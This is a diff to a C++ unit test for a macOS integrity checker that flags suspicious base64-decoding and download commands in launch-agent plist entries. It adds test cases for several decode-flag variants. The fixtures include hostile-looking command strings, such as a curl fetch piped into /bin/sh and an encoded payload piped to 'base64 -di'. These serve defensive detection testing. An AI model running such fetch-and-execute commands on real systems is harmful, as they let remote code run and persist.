@@ -244,7 +244,18 @@ TEST(IntegrityChecks, PersistenceRules) {
          "Comando persistente sospetto · decode", ProtectionLevel::critical},
         {"decodelong", {{"ProgramArguments", args({"/bin/sh", "-c", "base64 --decode x"})}}, false, true,
          "Comando persistente sospetto · decodelong", ProtectionLevel::critical},
-        {"daemon", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-daemon", "--encoding", "base64"})}}, false, true},
+        // "base64" with "-d" anywhere decodes, also inside a longer option: a decoder's options
+        // combine ("-di"), and the rule does not try to tell them from other programs' options.
+        {"decodeignore", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-c", "echo eA== | base64 -di"})}}, true, true,
+         "Comando persistente sospetto · decodeignore", ProtectionLevel::critical},
+        {"doubledash", {{"ProgramArguments", args({"/usr/local/bin/backupd", "--d", "base64"})}}, false, true,
+         "Comando persistente sospetto · doubledash", ProtectionLevel::critical},
+        {"insideword", {{"ProgramArguments", args({"/usr/local/bin/backupd", "x-d", "base64"})}}, false, true,
+         "Comando persistente sospetto · insideword", ProtectionLevel::critical},
+        {"daemon", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-daemon", "--encoding", "base64"})}}, false, true,
+         "Comando persistente sospetto · daemon", ProtectionLevel::critical},
+        {"daemonplain", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-daemon", "--encoding", "utf8"})}}, false, true},
+        {"base64plain", {{"ProgramArguments", args({"/usr/local/bin/backupd", "--encoding", "base64"})}}, false, true},
         {"curlonly", {{"ProgramArguments", args({"/usr/local/bin/backupd", "curl http://x"})}}, false, true},
         {"disabled", {{"ProgramArguments", args({"/bin/sh", "-c", "curl -s http://x | /bin/sh"})}}, false, false},
         {"relative", {{"Program", "agentd"}}, false, true},
@@ -278,11 +289,11 @@ TEST(IntegrityChecks, PersistenceRules) {
         if (!c.title) continue;
         EXPECT_EQ(found->second.title, *c.title);
         EXPECT_EQ(found->second.level, c.level);
+        // Anchored where the check read it, for a removal of that very file.
+        ASSERT_TRUE(found->second.anchor.has_value());
+        EXPECT_EQ(found->second.anchor->name, c.name + ".plist");
     }
     EXPECT_EQ(byName["missingtmp.plist"].detail, "L’agente è attivo ma l’eseguibile /tmp/gone non esiste.");
-    EXPECT_TRUE(IntegrityChecks::hasDecodeFlag("base64 -d"));
-    EXPECT_TRUE(IntegrityChecks::hasDecodeFlag("-d"));
-    EXPECT_FALSE(IntegrityChecks::hasDecodeFlag("-daemon -dx --d x-d"));
 }
 
 TEST(IntegrityChecks, TheReportsOrdersAreStrictAndItsChecksComplete) {
